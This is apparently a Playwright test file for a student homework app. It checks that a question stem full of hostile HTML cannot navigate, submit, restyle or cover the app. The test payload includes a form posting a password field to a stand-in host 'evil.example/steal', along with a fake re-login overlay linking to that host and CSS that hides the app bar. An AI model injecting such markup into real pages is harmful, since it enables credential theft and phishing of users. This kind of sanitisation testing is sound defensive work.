/*
 * Feeds a paper whose first stem is full of unwelcome markup into the app and checks that its
 * effects stay within the stem's own box. The fake answer is put in place after sign-in but before
 * the homework list and the task are opened. Listeners for crashes and for outgoing requests start
 * before the app does and collect into arrays that are read after the taps.
 */
import type { Page } from '@playwright/test';

import { expect, test, topPage } from './fixtures';
import { content, watchCrashes } from './server-faults';
import { openHomework, startSignedIn, taskCards } from './signed-in';

// A server fragment stays inside its box: it cannot navigate, submit, restyle or cover the app.

const EXAM = '/api/student/MarketTask/QueryStudentExamDetail';
const CHOICE_TASK = '分数与负数 选择题练习';
const EVIL = 'https://evil.example';

/**
 * Each part has its counterpart below: the form and link are tapped, the style rules are held
 * against the app bar, button and body colour, the overlay is measured, and the drawing and
 * fraction must survive.
 */
const HOSTILE_STEM =
  '<p>题干<math><mfrac><mn>1</mn><mn>2</mn></mfrac></math></p>' +
  `<form action="${EVIL}/steal" method="post"><input name="pwd" value="x"><button type="submit">提交表单</button></form>` +
  `<img src="/files/none.png" width="200" height="20" usemap="#m"><map name="m"><area shape="rect" coords="0,0,200,20" href="${EVIL}/area"></map>` +
  '<style>.app-bar, .wide-button { display: none !important; } body { background: red; }</style>' +
  '<div data-testid="overlay" style="position: fixed; inset: 0; z-index: 99999; background: rgba(0,0,0,.5)">请重新登录' +
  `<a href="${EVIL}/login" target="_blank">登录</a></div>` +
  '<svg width="60" height="30" data-testid="drawing"><rect width="60" height="30" fill="blue"/></svg>';

const choice = (id: string, stem: string) => ({
  id,
  itemType: 1,
  answerScores: '0',
  detailTitleTxt: stem,
  options: [
    { id: `${id}-a`, optionSort: 'A', optionTitleTxt: '甲' },
    { id: `${id}-b`, optionSort: 'B', optionTitleTxt: '乙' },
  ],
});

/**
 * The handler is built and called by hand here, with undefined in place of its second argument.
 * This has to happen before the task is tapped, or the paper would come from the usual answer.
 */
async function openHostilePaper(page: Page) {
  await content({
    scores: '10',
    answerScores: '0',
    isLock: null,
    itemBankAnswerGroups: [{ items: [choice('q1', HOSTILE_STEM), choice('q2', '<p>第二题</p>')] }],
  })(page, undefined as never, EXAM);
  await openHomework(page);
  await taskCards(page, CHOICE_TASK).click();
}

test('a hostile stem cannot navigate, submit, restyle or cover the app', async ({ page, sandbox }) => {
  const errors = watchCrashes(page);
  const away: string[] = [];
  page.on('request', (r) => {
    if (r.url().startsWith(EVIL)) away.push(r.url());
  });
  await startSignedIn(page, sandbox, { user: false });
  await openHostilePaper(page);
  // Resolved again at each use, so the same locator means the first question now and the second
  // after the button is clicked.
  const shown = topPage(page).locator('.question-pager-page:not([aria-hidden])');
  await expect(shown.locator('.question-counter')).toHaveText('1/2');
  const url = page.url();
  const fragment = shown.locator('.html-view', { hasText: '题干' });

  // The app around the fragment keeps its look.
  await expect(topPage(page).locator('.app-bar')).toBeVisible();
  await expect(topPage(page).locator('.wide-button')).toBeVisible();
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    'rgb(255, 0, 0)',
  );

  // The "fixed" overlay is drawn inside the fragment's box only.
  const box = (await fragment.boundingBox())!;
  // An overlay fixed to the window would span the whole viewport. One pixel of slack allows for
  // rounding: a box from 100 to 300 accepts an overlay between 99 and 301.
  const overlay = (await fragment.getByTestId('overlay').boundingBox())!;
  expect(overlay.y).toBeGreaterThanOrEqual(box.y - 1);
  expect(overlay.y + overlay.height).toBeLessThanOrEqual(box.y + box.height + 1);

  // Taps on what was a form, a map area and a link stay on the page.
  await fragment.getByText('提交表单').click();
  await fragment.getByText('登录', { exact: true }).click();
  await fragment.getByText('请重新登录').click({ position: { x: 5, y: 5 } });
  expect(page.url()).toBe(url);
  // The link asks for a new tab, whose requests this page's listener would not see, so the number
  // of open pages is checked too.
  expect(page.context().pages()).toHaveLength(1);
  expect(away).toEqual([]);

  // The drawing stays; the broken image shows nothing; the fraction is as large as the text.
  await expect(fragment.getByTestId('drawing')).toBeVisible();
  await expect(fragment.locator('img')).toBeHidden();
  const sizes = await fragment.evaluate((el) => ({
    text: parseFloat(getComputedStyle(el.querySelector('p')!).fontSize),
    digit: parseFloat(getComputedStyle(el.querySelector('mn')!).fontSize),
  }));
  // Browsers may draw the digits of a fraction smaller than the text around it. A precision of 0
  // allows a difference of less than half a pixel.
  expect(sizes.digit).toBeCloseTo(sizes.text, 0);

  // "下一题" is still reachable and works.
  await topPage(page).locator('.wide-button').click();
  await expect(shown.locator('.question-counter')).toHaveText('2/2');
  expect(errors).toEqual([]);
});
